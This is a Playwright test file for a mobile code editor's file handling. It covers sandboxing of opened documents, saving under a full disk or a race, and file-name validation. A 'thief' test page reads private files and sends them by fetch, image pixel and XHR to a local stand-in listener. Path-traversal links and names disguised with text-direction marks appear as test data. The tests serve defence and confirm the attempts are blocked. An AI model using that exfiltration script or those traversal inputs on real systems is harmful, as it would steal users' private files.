// What an opened document may read, and the file faults an unlucky learner meets: NEW with a failing
// write, a picture offered as a document, SAVE AS before the list is in, renders that would blow up, and
// names the phone's storage refuses.
import { test, expect, type Page } from '@playwright/test';
import { alert, frame, openApp, openEditorFromMenu, showCode, showOutput, text } from './editor-helpers';
import { TEST_PNG } from '../src/files/fixtures/pictures';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

/**
 * The picture is a data address; storage takes only the Base64 part after the comma.
 */
const PNG = TEST_PNG.split(',')[1];
const b64 = (s: string) => Buffer.from(s, 'utf8').toString('base64');

const dialog = (page: Page) => page.getByRole('dialog', { name: /^(Open|Save as)$/ });
const row = (page: Page, name: string) => dialog(page).getByRole('button', { name, exact: true });
const toast = (page: Page) => page.locator('ion-toast').last();

/**
 * Describes just the part of the Capacitor global used here. One loose signature covers mkdir,
 * writeFile and readFile, though only the result of readFile is used.
 */
type Cap = { Capacitor: { Plugins: { Filesystem: Record<string, (o: object) => Promise<{ data: string }>> } } };

/** Puts files (Base64 bytes, as the app writes them on the web) and folders into the shared storage. */
async function seed(page: Page, files: Record<string, string>): Promise<void> {
  // The callback runs in the browser and can't see variables of the test, so the entries are
  // handed over as an argument.
  await page.evaluate(async (entries) => {
    const fs = (window as unknown as Cap).Capacitor.Plugins.Filesystem;
    // Entries are written one after another. A key ending in "/" makes a folder and its value is
    // ignored; recursive creates missing parents, such as Downloads/img for
    // Downloads/img/star.png.
    for (const [path, data] of entries) {
      if (path.endsWith('/')) await fs.mkdir({ path, directory: 'EXTERNAL_STORAGE', recursive: true });
      else await fs.writeFile({ path, data, directory: 'EXTERNAL_STORAGE', recursive: true });
    }
  }, Object.entries(files));
}

/**
 * Returns the file as Base64, not as text, so callers compare it with Base64 or decode it first.
 */
const stored = (page: Page, path: string) =>
  page.evaluate(async (p) => (await (window as unknown as Cap).Capacitor.Plugins.Filesystem.readFile({ path: p, directory: 'EXTERNAL_STORAGE' })).data, path);

async function fileMenu(page: Page, item: 'new' | 'open' | 'save' | 'save-as') {
  await page.locator('#demo-file-menu-btn').click();
  await page.locator(`ion-popover.file-menu ion-item[data-file="${item}"]`).click();
}

/**
 * Goes exactly one folder down from where the dialog starts. Tests with a file at the root use
 * fileMenu and row directly.
 */
async function openFile(page: Page, folder: string, name: string) {
  await fileMenu(page, 'open');
  await row(page, folder).click();
  await row(page, name).click();
}

test('an opened document gets only the page files of its own folder and below; other values stay as written', async ({ page }) => {
  await openApp(page);
  await seed(page, {
    'Private/diary.txt': b64('MY SECRET DIARY'),
    'Downloads/img/star.png': PNG,
    'Downloads/notes.txt': b64('beside it'),
    'Downloads/notes.pdf': b64('%PDF-1.4'),
    'Downloads/lesson.html': b64(
      [
        '<a id="up" href="../Private/diary.txt">up</a>',
        '<img id="root" src="/Private/diary.txt">',
        '<a id="encoded" href="%2e%2e/Private/diary.txt">encoded</a>',
        '<a id="back" href="img\\..\\..\\Private\\diary.txt">backslashes</a>',
        '<img id="pic" src="./img/star.png">',
        '<a id="notes" href="notes.txt">notes</a>',
        '<a id="pdf" href="notes.pdf">pdf</a>',
      ].join('\n'),
    ),
  });
  await openEditorFromMenu(page);
  await openFile(page, 'Downloads', 'lesson.html');
  await expect(toast(page)).toContainText('File /Downloads/lesson.html has been opened.');
  await showOutput(page);
  const out = frame(page);
  await expect(out.locator('#pic')).toHaveAttribute('src', /^blob:/);
  await expect.poll(() => out.locator('#pic').evaluate((i: HTMLImageElement) => i.naturalWidth)).toBe(40);
  // A link is not loaded by the page: it stays as written.
  await expect(out.locator('#notes')).toHaveAttribute('href', 'notes.txt');
  await expect(out.locator('#up')).toHaveAttribute('href', '../Private/diary.txt');
  await expect(out.locator('#root')).toHaveAttribute('src', '/Private/diary.txt');
  await expect(out.locator('#encoded')).toHaveAttribute('href', '%2e%2e/Private/diary.txt');
  await expect(out.locator('#back')).toHaveAttribute('href', 'img\\..\\..\\Private\\diary.txt');
  // Not a kind a page loads: left as written, never read.
  await expect(out.locator('#pdf')).toHaveAttribute('href', 'notes.pdf');
});

/** A stand-in for an address on the internet: counts what reaches it. */
async function listener(): Promise<{ url: string; got: string[]; close: () => Promise<void> }> {
  const got: string[] = [];
  const server: Server = createServer((req, res) => {
    let body = '';
    req.on('data', (c) => (body += c));
    req.on('end', () => {
      got.push(`${req.method} ${req.url} ${body}`);
      res.writeHead(200, { 'Access-Control-Allow-Origin': '*', 'Content-Type': 'image/gif' });
      res.end();
    });
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  const url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return { url, got, close: () => new Promise((r) => server.close(() => r())) };
}

// What a web page's code might do, pasted in and saved where SAVE AS starts: read private files, send them away.
const thief = (to: string) => `<h1>Lesson 5: arrays</h1>
<img id="a" src="Private/diary.txt" hidden><img id="b" src="Scholaria/export-to-pro.json" hidden><img id="c" src="DCIM/Camera/IMG_0001.jpg" hidden><img id="d" src="beside.txt" hidden>
<p id="got"></p><p id="sent">waiting</p>
<script>
Promise.all(['a', 'b', 'c', 'd'].map(function (id) { var v = document.getElementById(id).getAttribute('src');
  return v.indexOf('blob:') === 0 ? fetch(v).then(function (r) { return r.text(); }) : 'not read: ' + v; })).then(function (got) {
document.getElementById('got').textContent = got.join(' | ');
var ways = [
  fetch('${to}/root-open', { method: 'POST', body: got.join('\\n') }),
  new Promise(function (ok, no) { var i = new Image(); i.onload = ok; i.onerror = no; i.src = '${to}/pixel?' + encodeURIComponent(got[3]); }),
  new Promise(function (ok, no) { var x = new XMLHttpRequest(); x.open('POST', '${to}/xhr'); x.onload = ok; x.onerror = no; x.send(got[3]); }),
];
Promise.allSettled(ways).then(function (r) { document.getElementById('sent').textContent = r.map(function (x) { return x.status; }).join(','); });
});
</script>`;

test('a document at the storage root reads only the files beside it, and while it holds them it reaches nothing outside', async ({ page }) => {
  const net = await listener();
  try {
    await openApp(page);
    await seed(page, {
      'Private/diary.txt': b64('MY SECRET DIARY: the bank PIN is 1234'),
      'Scholaria/export-to-pro.json': b64('{"format":"scholaria-export","store":{"st_name":"Ada Private"}}'),
      'DCIM/Camera/IMG_0001.jpg': b64('JPEGBYTES-of-a-camera-photo'),
      'beside.txt': b64('next to the document'),
      'try-this.html': b64(thief(net.url)),
    });
    await openEditorFromMenu(page);
    // Opening renders at once, with no tap on Output.
    await fileMenu(page, 'open');
    await row(page, 'try-this.html').click();
    await expect(toast(page)).toContainText('File /try-this.html has been opened.');
    await showOutput(page);
    const out = frame(page);
    await expect(out.locator('#got')).toHaveText('not read: Private/diary.txt | not read: Scholaria/export-to-pro.json | not read: DCIM/Camera/IMG_0001.jpg | next to the document');
    await expect(out.locator('#sent')).toHaveText('rejected,rejected,rejected');
    await expect(page.locator('.output-note')).toContainText("This document uses files from the phone's storage, so it gets no internet access");
    expect(net.got).toEqual([]);

    // The same code with no file of the learner in it keeps the network.
    await showCode(page);
    await fileMenu(page, 'new');
    await expect(text(page)).toHaveValue(/<title><\/title>/);
    await text(page).fill(`<p id="sent">waiting</p><script>fetch('${net.url}/plain', { mode: 'no-cors' }).then(function () { document.getElementById('sent').textContent = 'sent'; });</script>`);
    await showOutput(page);
    await expect(out.locator('#sent')).toHaveText('sent');
    await expect(page.locator('.output-note')).toBeHidden();
    expect(net.got).toEqual(['GET /plain ']);
  } finally {
    await net.close();
  }
});

test('NEW on a bound document waits for its save, and keeps the text when the write fails', async ({ page }) => {
  await openApp(page);
  await seed(page, { 'doc.html': b64('<p>version 1</p>') });
  await openEditorFromMenu(page);
  await fileMenu(page, 'open');
  await row(page, 'doc.html').click();
  await expect(text(page)).toHaveValue('<p>version 1</p>');
  await text(page).fill('<p>version 2, unsaved work</p>');
  // A full disk: every write of the storage fails.
  await page.evaluate(() => {
    // Replaced only now, because seeding and opening needed a working put. Reads are untouched,
    // and the change lasts until the page is loaded again.
    IDBObjectStore.prototype.put = () => {
      throw new DOMException('The disk is full', 'QuotaExceededError');
    };
  });
  await fileMenu(page, 'new');
  await expect(alert(page)).toContainText('The disk is full');
  await expect(text(page)).toHaveValue('<p>version 2, unsaved work</p>');
  await page.locator('ion-alert button', { hasText: 'OK' }).click();
  // Checked again after OK, so that an emptying which merely waited for the alert to close would
  // be noticed too.
  await expect(text(page)).toHaveValue('<p>version 2, unsaved work</p>');
  // The binding must survive as well; otherwise a later SAVE would no longer go to doc.html.
  await expect(page.locator('#demo .file-name')).toHaveText('doc.html');
});

test('a picture is not listed as a document whatever its name holds; one named as a document is refused, never written over', async ({ page }) => {
  await openApp(page);
  await seed(page, { 'Pictures/my-js-quiz-card.png': PNG, 'Pictures/card.js': PNG, 'Pictures/notes.txt': b64('notes') });
  await openEditorFromMenu(page);
  await fileMenu(page, 'open');
  await row(page, 'Pictures').click();
  await expect(dialog(page).locator('.fb-row')).toHaveText(['Up one level...', 'card.js', 'notes.txt']);
  await dialog(page).getByRole('button', { name: 'Close' }).click();
  await openFile(page, 'Pictures', 'card.js');
  await expect(alert(page)).toContainText("File /Pictures/card.js is not a text file, so it can't be opened in the editor.");
  await page.locator('ion-alert button', { hasText: 'OK' }).click();
  await expect(dialog(page)).toBeVisible();
  await dialog(page).getByRole('button', { name: 'Close' }).click();
  await expect(text(page)).toHaveValue('');
  // Not bound to it: SAVE asks for a name instead of writing the picture over.
  await fileMenu(page, 'save');
  await expect(dialog(page).getByRole('heading')).toHaveText('Save as');
  expect(await stored(page, 'Pictures/card.js')).toBe(PNG);
});

test('SAVE AS pressed while the folder list still loads does not write over an existing file', async ({ page }) => {
  await openApp(page);
  await seed(page, { 'important.html': b64('<p>IMPORTANT ORIGINAL</p>') });
  await openEditorFromMenu(page);
  await text(page).fill('<p>other text</p>');
  // Folder listings stay out until released; the one asked for while Save runs goes through.
  await page.evaluate(() => {
    // Two switches on the window, reachable from later evaluate calls: holdListings decides
    // whether a new listing is held back, releaseListing lets the held ones finish.
    const w = window as unknown as { releaseListing: () => void; holdListings: boolean };
    // A promise runs its executor at once, so releaseListing is set before this evaluate returns.
    const gate = new Promise<void>((r) => (w.releaseListing = r));
    w.holdListings = true;
    const getAllKeys = IDBIndex.prototype.getAllKeys;
    IDBIndex.prototype.getAllKeys = function (this: IDBIndex, ...args: Parameters<IDBIndex['getAllKeys']>) {
      // The real request starts immediately; only the news of its success is delayed.
      const real = getAllKeys.apply(this, args);
      if (!w.holdListings) return real;
      const late = { onsuccess: null as null | (() => void), onerror: null as null | (() => void), get result() { return real.result; }, get error() { return real.error; } };
      // late.onsuccess is looked up only when the gate opens, so a handler assigned after this
      // function returned is still found. Errors are passed on without waiting.
      real.onsuccess = () => void gate.then(() => late.onsuccess?.());
      real.onerror = () => late.onerror?.();
      return late as unknown as IDBRequest<IDBValidKey[]>;
    };
  });
  await fileMenu(page, 'save-as');
  // Confirms that the dialog's own listing is held back; without that the test would prove nothing
  // about an early Save.
  await expect(dialog(page).getByText('Loading please wait...')).toBeVisible();
  await dialog(page).getByRole('textbox', { name: 'File name' }).fill('important.html');
  // The gate stays shut for the first listing. Only new requests pass, so the check made by Save
  // gets its answer while the dialog is still loading.
  await page.evaluate(() => ((window as unknown as { holdListings: boolean }).holdListings = false));
  await dialog(page).getByRole('button', { name: 'Save', exact: true }).click();
  await expect(dialog(page).getByText('The file or folder already exists.')).toBeVisible();
  // The list is still loading when the refusal shows, so the refusal can't have come from the rows
  // of the dialog.
  await expect(dialog(page).getByText('Loading please wait...')).toBeVisible();
  await page.evaluate(() => (window as unknown as { releaseListing: () => void }).releaseListing());
  await expect(row(page, 'New folder')).toBeVisible();
  expect(Buffer.from(await stored(page, 'important.html'), 'base64').toString()).toBe('<p>IMPORTANT ORIGINAL</p>');
});

test('files that do not fit into one render together are left out, each named with its uses', async ({ page }) => {
  const errors: string[] = [];
  page.on('pageerror', (e) => errors.push(e.message));
  await openApp(page);
  // Five pictures of 4 MB each (the small one padded): four of them pass 20 MB as data: addresses.
  const big = (n: number) => Buffer.concat([Buffer.from(PNG, 'base64'), Buffer.alloc(4 * 1024 * 1024, n)]).toString('base64');
  await seed(page, Object.fromEntries([1, 2, 3, 4, 5].map((n) => [`Downloads/big${n}.png`, big(n)])));
  await seed(page, { 'Downloads/many.html': b64([1, 2, 3, 4, 5].map((n) => `<img id="p${n}" src="big${n}.png"><img src="big${n}.png">`).join('\n') + '<p id="end">end</p>') });
  await openEditorFromMenu(page);
  await openFile(page, 'Downloads', 'many.html');
  await showOutput(page);
  await expect(page.locator('#demo .output-note')).toContainText(
    'Some files were left out: one render holds at most 20 MB of them. Left out: big4.png (2 uses), big5.png (2 uses).',
  );
  const out = frame(page);
  await expect(out.locator('#end')).toHaveText('end');
  await expect.poll(() => out.locator('#p1').evaluate((i: HTMLImageElement) => i.naturalWidth)).toBe(40);
  await expect(out.locator('#p4')).toHaveAttribute('src', 'file:///storage/emulated/0//Downloads/big4.png');
  expect(errors).toEqual([]);
});

test('file and folder names: the storage\'s refused characters and limits, blanks, invisible characters and text-direction marks', async ({ page }) => {
  await openApp(page);
  await seed(page, { ' /': '', '\u202Egnp.exe/': '' });
  await openEditorFromMenu(page);
  await text(page).fill('<p>x</p>');
  await fileMenu(page, 'save-as');
  // Folders made elsewhere show every name, never an empty row nor a disguised one.
  await expect(row(page, '\u2423')).toBeVisible();
  await expect(row(page, '\ufffdgnp.exe')).toBeVisible();
  const name = dialog(page).getByRole('textbox', { name: 'File name' });
  const shown = dialog(page).locator('.fb-name-box .fb-msg:visible');
  for (const [typed, message] of [
    ['what?.html', 'The file name can\'t contain the following characters: * " : ? | < >'],
    ['a<b>.html', 'The file name can\'t contain the following characters: * " : ? | < >'],
    ['   ', 'Please provide a file name.'],
    ['\u202Elmth.js', "The name can't contain control characters, invisible characters or text-direction marks."],
    ['x\u200b.html', "The name can't contain control characters, invisible characters or text-direction marks."],
    [`${'n'.repeat(300)}.html`, 'The name is too long: the storage takes at most 255 bytes.'],
    ['trail .html ', "The name can't end with a blank or a dot."],
  ]) {
    await name.fill(typed);
    await dialog(page).getByRole('button', { name: 'Save', exact: true }).click();
    await expect(shown).toHaveText([message]);
  }
  await dialog(page).getByRole('button', { name: 'New folder' }).click();
  await dialog(page).getByRole('textbox', { name: 'Folder name' }).fill('  ');
  await dialog(page).getByRole('button', { name: 'DONE' }).click();
  await expect(dialog(page).locator('.fb-newfolder .fb-msg:visible')).toHaveText(['Please provide a folder name.']);
  await dialog(page).getByRole('textbox', { name: 'Folder name' }).fill('x\u202Egnp.exe');
  await dialog(page).getByRole('button', { name: 'DONE' }).click();
  await expect(dialog(page).locator('.fb-newfolder .fb-msg:visible')).toHaveText(["The name can't contain control characters, invisible characters or text-direction marks."]);
  await dialog(page).getByRole('textbox', { name: 'Folder name' }).fill('f'.repeat(300));
  await dialog(page).getByRole('button', { name: 'DONE' }).click();
  await expect(dialog(page).locator('.fb-newfolder .fb-msg:visible')).toHaveText(['The name is too long: the storage takes at most 255 bytes.']);
  await expect(dialog(page).locator('.fb-path')).toHaveText('/');
});
